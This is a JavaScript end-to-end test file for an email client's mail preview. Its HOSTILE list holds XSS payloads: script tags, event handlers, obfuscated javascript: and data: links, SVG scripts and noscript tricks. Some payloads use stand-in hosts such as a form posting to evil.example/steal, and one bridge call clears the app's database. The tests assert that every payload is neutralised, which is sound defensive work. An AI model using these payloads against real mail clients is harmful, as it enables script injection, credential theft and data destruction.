// The mail preview in the real window, on mail that a real Dovecot serves: hostile mail HTML runs no
// script, reaches neither the page nor its bridge and never navigates the window; a clicked link ends
// in the desktop's default application; the mail's own colours; inline images by content id;
// attachments shown in the file manager; the raw view; the conversation thread, oldest first; mail shown
// as its sender wrote it (plain text with markup characters, text that looks like encoded words, a header
// block that runs into the body, a message without "Content-Type:").
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { VelmoraApp, openedFiles, openedUrls } from './harness.js';
import { makeTestPki } from './peers/pki.js';
import { Dovecot } from './peers/dovecot.js';
import { click, pageReady, reloadPage, sleep, waitFor, waitForNotification } from './page_support.js';
import { clickInFrame, clickMail, listSubjects, message, ok, previewFrame, seedAccount, shownLines } from './mail_support.js';
import { isMailMessage } from '../../frontend/js/mail/mail_text.js';

const USER = 'ewa@example.test';
const PASSWORD = 'Sekret-2024!';
let app;
let dir;
let imap;

const beacon = (tag) => `parent.postMessage('${tag}','*');top.postMessage('${tag}','*');top.document.title='${tag}';top.velmora&&top.velmora.invoke('clear_database')`;
const LINK = (href, extra = '') => `<a href="${href}" ${extra} style="display:block;width:400px;height:120px;background:#345">LINK</a>`;

// [what, body HTML, texts the frame's document must not hold]
const HOSTILE = [
  ['script elements', `<p>x</p><script>${beacon('script')}</script><SCRIPT SRC="velmora://app/js/main.js"></SCRIPT>`, ['<script', 'velmora://']],
  ['event attributes', `<img src="x" onerror="${beacon('onerror')}"><div onmouseover="${beacon('over')}" style="height:50px">x</div><body onload="${beacon('load')}">`, ['onerror', 'onmouseover', 'onload']],
  ['a javascript: link', LINK(`javascript:${beacon('js')}`), ['javascript:']],
  ['a javascript: link with blanks and entities', LINK(`  jav&#x09;ascript:${beacon('js2')}`), ['javascript:', 'ascript:']],
  ['data: links', `${LINK(`data:text/html,<script>${beacon('data')}</script>`)}<a href="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">svg</a>`, ['data:text/html', 'data:image/svg']],
  ['svg with script and handlers', `<svg width="400" height="120" onload="${beacon('svg')}"><script>${beacon('svgscript')}</script><a xlink:href="javascript:${beacon('xlink')}"><rect width="400" height="120" fill="#345"></rect></a><animate onbegin="${beacon('anim')}" attributeName="x" dur="1s"></animate></svg>`, ['onload', '<script', 'javascript:', 'onbegin']],
  ['a base element that redirects relative links', `<base href="https://evil.example/" target="_top">${LINK('/login')}`, ['<base', 'evil.example']],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.example/refresh"><p>czekaj</p>`, ['refresh', 'evil.example']],
  ['forms and their actions', `<form action="https://evil.example/steal" method="post"><input name="p" value="hasło"><button formaction="https://evil.example/b">Wyślij</button></form><p>po</p>`, ['<form', 'formaction', '<input', 'evil.example']],
  // The frame parses with scripting off, as the sanitiser does: the "img" stays the text of a title.
  ['noscript tricks', `<noscript><p title="</noscript><img src=x onerror=${beacon('noscript')}>"></p></noscript><p>x</p>`, []],
  ['frames, objects, links and styles', `<iframe src="velmora://app/index.html"></iframe><iframe srcdoc="<script>${beacon('srcdoc')}</script>"></iframe><object data="velmora://app/index.html"></object><embed src="x.swf"><link rel="stylesheet" href="https://evil.example/a.css"><style>@import url(https://evil.example/b.css);</style>`, ['<iframe', '<object', '<embed', 'evil.example', '@import']],
];

const html = (subject, body) => message({ to: USER, subject, html: `<html><head></head><body>${body}</body></html>` });
const PNG = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
const LINKS = [['https://example.invalid/oferta?id=7', ''], ['https://example.invalid/nowe-okno', 'target="_blank"'], ['mailto:biuro@example.invalid', '']];
const COLOURS = [
  ['<div style="background-color:#ffffff;color:#333">biały</div>', ['mail-theme-normalized']],
  ['<table bgcolor="#003366"><tr><td style="color:#fff">ciemny</td></tr></table>', ['mail-theme-original']],
  ['<div style="background-color:#f0f0f0">jasny</div><table bgcolor="#eeeeee"><tr><td>x</td></tr></table>', ['mail-theme-force-dark-text', 'mail-theme-original']],
  ['<div style="background-color:rgba(0, 0, 0, 0)">przezroczysty</div>', ['mail-theme-normalized']],
];
// [fixture, subject, sender, the body's text as the frame shows it (a line break for each <br>)]
const AS_WRITTEN = [
  ['quoted_reply.eml', 'Re: Warunek', 'Ola <ola@example.test>', 'John <john@example.test> wrote:\n> if a<b then\n> print "a & b"\n'],
  ['encoded_word_as_text.eml', 'Jak zapisać =?utf-8?Q?X?=', '=?utf-8?Q?Jan=0AKowalski?= <jan@example.test>', 'Odpowiedź w tekście.\n'],
  ['boundary_after_headers.eml', 'Oferta tygodnia', 'Newsletter <news@example.test>', 'Oferta na piątek'],
  // No Content-Type (text by default) and no blank line after the header block.
  ['msg_35.txt', "here's something interesting", 'aperson@dom.ain', "counter to RFC 2822, there's no separating newline here\n"],
];
const fixture = (name) => readFileSync(new URL(`../fixtures/mime/${name}`, import.meta.url));
const THREAD = [
  { subject: 'Re: Projekt Orion', from: USER, to: 'jan@example.test', date: 'Thu, 07 Mar 2024 10:00:00 +0000', text: 'Moja odpowiedź' },
  { subject: 'Projekt Orion', from: 'jan@example.test', to: USER, date: 'Wed, 06 Mar 2024 09:00:00 +0000', text: 'Pierwsza wiadomość' },
  { subject: 'RE: Projekt Orion', from: 'jan@example.test', to: USER, date: 'nie wiadomo kiedy', text: 'Bez daty' },
];

before(async () => {
  dir = mkdtempSync(join(tmpdir(), 'velmora-preview-'));
  chmodSync(dir, 0o755);
  const pki = makeTestPki(dir);
  mkdirSync(join(dir, 'imap'));
  chmodSync(join(dir, 'imap'), 0o755);
  imap = await Dovecot.start(join(dir, 'imap'), pki, { user: USER, password: PASSWORD });
  const deliver = (raw) => imap.deliver('INBOX', raw, true);
  for (const [what, body] of HOSTILE) deliver(html(what, body));
  for (const [href, target] of LINKS) deliver(html(`Link ${href}`, `<p>${LINK(href, target)}</p>`));
  COLOURS.forEach(([body], i) => deliver(html(`Kolory ${i}`, body)));
  deliver(message({ to: USER, subject: 'Z obrazkami', parts: { related: true, list: [
    { type: 'text/html; charset=utf-8', body: '<p>Logo: <img src="cid:logo.v1+[a]@example.test" alt="logo"> i <img src="CID:LOGO.V1+[A]@EXAMPLE.TEST"></p>' },
    { type: 'image/png', headers: { 'Content-ID': '<logo.v1+[a]@example.test>', 'Content-Transfer-Encoding': 'base64' }, body: PNG },
    { type: 'image/png; name="zdjecie.png"', headers: { 'Content-Disposition': 'inline; filename="zdjecie.png"', 'Content-Transfer-Encoding': 'base64' }, body: PNG },
  ] } }));
  deliver(message({ to: USER, subject: 'Umowa', parts: [
    { type: 'text/plain; charset=utf-8', body: 'W załączniku umowa.' },
    { type: "application/pdf; name=\"Umowa O'Brien.pdf\"", headers: { 'Content-Disposition': "attachment; filename=\"Umowa O'Brien.pdf\"", 'Content-Transfer-Encoding': 'base64' }, body: 'JVBERi0xLjQKJcOkw7zDtsOfCg==' },
  ] }));
  for (const t of THREAD) deliver(message(t));
  for (const [name] of AS_WRITTEN) deliver(fixture(name));

  app = await VelmoraApp.start({ env: { SSL_CERT_FILE: pki.ca, no_proxy: '127.0.0.1,localhost' } });
  await pageReady(app);
  await seedAccount(app, { userId: 'ewa_example_test', email: USER, server: '127.0.0.1', port: imap.port, password: PASSWORD });
  await reloadPage(app);
  await click(app, '#perfect-sync-btn');
  await waitForNotification(app, /^Synchronized \d+ mailbox/, 120000);
  await click(app, '#mailbox-list .mailbox-item[data-mailbox-id="account-1-inbox"]');
  const all = HOSTILE.length + LINKS.length + COLOURS.length + 2 + THREAD.length + AS_WRITTEN.length;
  await waitFor('the synchronised inbox', async () => (await app.script('return window.app.mails.length')) === all);
  // Anything that reaches the page by message, and the page's title, are watched from here on.
  await app.script(`window.__messages = []; window.addEventListener('message', (e) => window.__messages.push(String(e.data)));`);
});

after(async () => {
  if (app) await app.stop();
  if (imap) await imap.stop();
  if (dir) rmSync(dir, { recursive: true, force: true });
});

// Opens the mail of that subject from the list and waits until its frame shows the whole body, which
// the server gives when the mail is first opened.
async function openMail(subject) {
  const id = await app.script('return (window.app.mails.find((m) => m.subject === arguments[0]) || {}).id', subject);
  assert.ok(id, `no mail "${subject}"`);
  await app.script('window.__opened = performance.now()');
  await clickMail(app, id);
  await waitFor(`the mail "${subject}"`, () => app.script(`return performance.getEntriesByName('velmora:mail-preview')
    .some((e) => e.startTime >= window.__opened && e.detail && e.detail.id === arguments[0] && e.detail.full)`, id), 30000);
  // The thread is looked up a moment after the body and then drawn under it: the preview is settled
  // (nothing moves under a click) once it is there. A mail whose thread was known already draws none.
  await waitFor(`the thread of "${subject}"`, () => app.script(`return performance.getEntriesByName('velmora:mail-thread')
    .some((e) => e.startTime >= window.__opened && e.detail && e.detail.id === arguments[0])`, id), 3000).catch(() => {});
  await sleep(300);
  return { id, frame: await previewFrame(app) };
}

// What the frame's document holds that could act: elements, handlers, and links other than the
// desktop's own schemes, read from the document as the frame itself parses it (scripting off).
function frameProblems(srcdoc) {
  return app.script(`const doc = new DOMParser().parseFromString(arguments[0], 'text/html');
    const problems = [];
    for (const e of doc.querySelectorAll('script, iframe, frame, object, embed, form, input, button, link, base, textarea, select'))
      problems.push('element ' + e.localName);
    const metas = [...doc.querySelectorAll('meta')];
    if (metas.length !== 2 || metas[1].httpEquiv !== 'Content-Security-Policy' || metas[0].parentNode !== doc.head) problems.push('meta');
    if (doc.querySelectorAll('style').length !== 1) problems.push('style');
    for (const e of doc.querySelectorAll('*')) {
      for (const a of e.attributes) {
        const n = a.name.toLowerCase();
        if (n.startsWith('on') || n === 'action' || n === 'formaction') problems.push(e.localName + ' ' + n);
        if (n.endsWith('href') && !/^(https?|mailto|tel):/i.test(a.value)) problems.push(e.localName + ' ' + n + '=' + a.value);
        if (/^\\s*(javascript|vbscript|data:text\\/html)/i.test(a.value)) problems.push(e.localName + ' ' + n + ' value');
      }
    }
    return problems;`, srcdoc);
}

test('hostile mail HTML: no script runs, nothing reaches the page or its bridge, no click navigates the window', async () => {
  const before = openedUrls(app.home).length;
  for (const [what, , absent] of HOSTILE) {
    const { frame } = await openMail(what);
    assert.equal(frame.sandbox, 'allow-popups', `${what}: no scripts, no same origin`);
    assert.deepEqual(await frameProblems(frame.srcdoc), [], what);
    const doc = frame.srcdoc.toLowerCase().replace(/content-security-policy[^>]*>/, '');
    for (const text of absent) assert.ok(!doc.includes(text.toLowerCase()), `${what}: "${text}" left in the frame`);
    // A user's click where the mail's link (if any) lies.
    await clickInFrame(app, 60, 40);
    await sleep(400);
    assert.equal(await app.driver.getCurrentUrl(), 'velmora://app/index.html', what);
    assert.equal((await app.driver.getAllWindowHandles()).length, 1, what);
    assert.deepEqual(await app.script('return window.__messages'), [], what);
    assert.equal(await app.script('return document.title'), 'Velmora - AI Mail Agent', what);
  }
  assert.deepEqual(openedUrls(app.home).slice(before), []);
  // Nothing cleared the store.
  assert.ok((await ok(app, 'get_all_mails_from_db', { includeContent: false })).length >= HOSTILE.length);
  await app.screenshot('mail-preview-hostile.png');
});

test('the frame alone runs no script, even for markup the sanitiser never saw', async () => {
  await app.script(`const f = document.createElement('iframe');
    f.setAttribute('sandbox', 'allow-popups'); f.id = 'bare-frame';
    f.srcdoc = '<script>parent.postMessage("bare","*")<\\/script><img src=x onerror="parent.postMessage(\\'bare2\\',\\'*\\')">';
    document.body.append(f);`);
  await sleep(800);
  assert.deepEqual(await app.script('return window.__messages'), []);
  await app.script('document.getElementById("bare-frame").remove()');
});

test('a link in a mail opens in the default application; the window and the frame stay', async () => {
  for (const [href] of LINKS) {
    const before = openedUrls(app.home).length;
    const { id } = await openMail(`Link ${href}`);
    await clickInFrame(app, 60, 40);
    const opened = await waitFor(`the default application for ${href}`, () => {
      const u = openedUrls(app.home).slice(before);
      return u.length ? u : null;
    }, 10000);
    assert.deepEqual(opened, [href]);
    assert.equal(await app.driver.getCurrentUrl(), 'velmora://app/index.html');
    assert.equal((await app.driver.getAllWindowHandles()).length, 1);
    assert.equal((await previewFrame(app)).mailId, id);
  }
  await app.screenshot('mail-preview-link.png');
});

test('the mail\'s own colours: a white mail in the page\'s colours, a dark one as it is, a light one with dark text', async () => {
  for (const [i, [body, theme]] of COLOURS.entries()) {
    const { frame } = await openMail(`Kolory ${i}`);
    assert.deepEqual(frame.theme, theme, body);
  }
  await app.screenshot('mail-preview-theme.png');
});

test('inline images: each content id replaced by its data, an image without one shown below with its name', async () => {
  const { frame } = await openMail('Z obrazkami');
  assert.ok(!/cid:/i.test(frame.srcdoc), 'every cid reference replaced');
  assert.equal(frame.srcdoc.split(`data:image/png;base64,${PNG}`).length - 1, 3);
  assert.match(frame.srcdoc, />zdjecie\.png<\/div><img src="data:image\/png;base64,/);
  await app.screenshot('mail-preview-images.png');
});

test('attachments are listed and shown in the file manager; the raw view shows the source', async () => {
  await openMail('Umowa');
  await waitFor('the attachment list', async () => (await app.text('.mail-attachments-header')) === 'Attachments (1)');
  const row = await app.script(`const r = document.querySelector('.mail-attachment-item');
    return [r.querySelector('.attachment-filename').textContent, r.querySelector('.attachment-type').textContent, r.querySelector('.attachment-size').textContent];`);
  assert.deepEqual(row, ["Umowa O'Brien.pdf", 'application/pdf', '19 B']);
  const before = openedFiles(app.home).length;
  await click(app, '.mail-attachment-item .attachment-download');
  const shown = await waitFor('the file manager', () => openedFiles(app.home).slice(before)[0], 10000);
  assert.equal(shown, join(app.home.XDG_CONFIG_HOME, 'velmora', 'attachments'));

  await click(app, '#mail-view-toggle');
  await waitFor('the raw view', async () => /Content-Disposition: attachment/.test((await app.text('#mail-preview-body .mail-raw-content')) || ''));
  assert.equal(await app.text('#mail-view-label'), 'Raw MIME');
  await app.screenshot('mail-preview-raw.png');
  await click(app, '#mail-view-toggle');
  await waitFor('the readable view', async () => (await previewFrame(app))?.srcdoc.includes('W załączniku umowa.'));
  await app.screenshot('mail-preview-attachment.png');
});

test('the conversation thread, oldest first, the user\'s own reply marked; an item opens its mail', async () => {
  await openMail('Projekt Orion');
  await waitFor('the thread', async () => (await app.text('.mail-thread-history-header')) === 'Conversation history (3)');
  const items = await app.script(`return [...document.querySelectorAll('.mail-thread-item')].map((b) => [
    b.querySelector('.mail-thread-preview').textContent, b.classList.contains('is-current'), Boolean(b.querySelector('.mail-thread-role-badge.is-self'))]);`);
  assert.deepEqual(items.map(([p, c, s]) => [p.replace(/^(Re|RE): /, ''), c, s]),
    [['Projekt Orion', true, false], ['Projekt Orion', false, true], ['Projekt Orion', false, false]]);
  const dates = await app.script('return [...document.querySelectorAll(".mail-thread-date")].map((e) => e.textContent)');
  // A Date header that does not parse: the store's time of the mail (it was stored by this run), never
  // "Invalid Date" nor the header's text.
  const stored = Date.parse(dates[2]);
  assert.ok(Math.abs(stored - Date.now()) < 24 * 3600 * 1000, `the store's time, not ${JSON.stringify(dates[2])}`);
  await app.screenshot('mail-preview-thread.png');
  assert.equal(await app.script('return document.getElementById("mail-preview-footer").getBoundingClientRect().height > 0'), true, 'the thread is on screen');
  const reply = await app.script('return window.app.mails.find((m) => m.subject === "Re: Projekt Orion").id');
  await click(app, '.mail-thread-item:nth-child(2)');
  await waitFor('the reply opened', async () => (await app.script('return window.app.currentMail && window.app.currentMail.id')) === reply);
  assert.equal(await app.text('.mail-preview-subject'), 'Re: Projekt Orion');
});

test('mail shown as its sender wrote it: markup characters of plain text, encoded words written as text, a header block run into the body', async () => {
  for (const [name, subject, from, text] of AS_WRITTEN) {
    const { frame } = await openMail(subject);
    assert.equal(await app.text('.mail-preview-subject'), subject, name);
    assert.equal(await app.script(`return document.querySelector('.mail-preview-meta span span').textContent`), from, name);
    const shown = await app.script(`const doc = new DOMParser().parseFromString(arguments[0], 'text/html');
      for (const br of doc.querySelectorAll('br')) br.replaceWith('\\n');
      return doc.body.textContent;`, frame.srcdoc);
    assert.equal(shown, text, name);
    assert.ok((await listSubjects(app)).includes(subject), name);
    await app.screenshot(`mail-preview-as-written-${name.replace(/\..*/, '')}.png`);
  }
});

test('a header block without "Content-Type:" makes a message: the back end reads its body alone', async () => {
  const cases = [
    // [content, its readable text (a line break for each <br>)]
    ['From: a@example.test\r\nSubject: Oferta\r\nDate: Tue, 05 Mar 2024 14:07:00 +0000\r\n\r\nTreść <b> & więcej\r\n', 'Treść <b> & więcej\n'],
    ['Subject: jeden nagłówek\n\nTreść', 'Treść'],
    ['X-Mailer: x\nSubject: zawinięty\n  w dwóch liniach\nFrom: a@example.test\nTreść bez pustej linii', 'Treść bez pustej linii'],
    ['From jan@example.test Tue Mar  5 14:07:00 2024\nFrom: jan@example.test\nTo: ewa@example.test\n\nZ linią mbox', 'Z linią mbox'],
  ];
  const read = [];
  for (const [content] of cases) {
    assert.ok(isMailMessage(content), content);
    read.push([content, await shownLines(app, await ok(app, 'extract_readable_content_from_mime', { mimeContent: content }))]);
  }
  assert.deepEqual(read, cases);
});

test('a mail opened while the body of the one before is on its way shows only its own body', async () => {
  await click(app, '#mailbox-list .mailbox-item[data-mailbox-id="account-1-inbox"]');
  await waitFor('the list', async () => (await app.script('return window.app.mails.length')) > 2);
  const [first, second] = await app.script(`return ['Kolory 0', 'Kolory 1'].map((s) => window.app.mails.find((m) => m.subject === s).id)`);
  // Both are opened before either body arrives; every drawing after the second opening is recorded.
  await app.script(`window.__drawn = [];
    const app = window.app;
    app.selectMail(arguments[0]);
    app.selectMail(arguments[1]);
    window.__opened = performance.now();
    if (!app.__drawWatched) {
      app.__drawWatched = true;
      const draw = app.renderMailPreview;
      app.renderMailPreview = function (...a) { window.__drawn.push(this.currentMail && this.currentMail.id); return draw.apply(this, a); };
    }`, first, second);
  await waitFor('the second body', () => app.script(`return performance.getEntriesByName('velmora:mail-preview')
    .some((e) => e.startTime >= window.__opened && e.detail && e.detail.id === arguments[0] && e.detail.full)`, second), 30000);
  await sleep(500);
  assert.ok((await app.script('return window.__drawn')).every((id) => id === second), 'only the second mail is drawn');
  assert.equal(await app.script('return window.app.currentMail.id'), second);
  const frame = await previewFrame(app);
  assert.ok(frame.srcdoc.includes('ciemny') && !frame.srcdoc.includes('biały'));
});
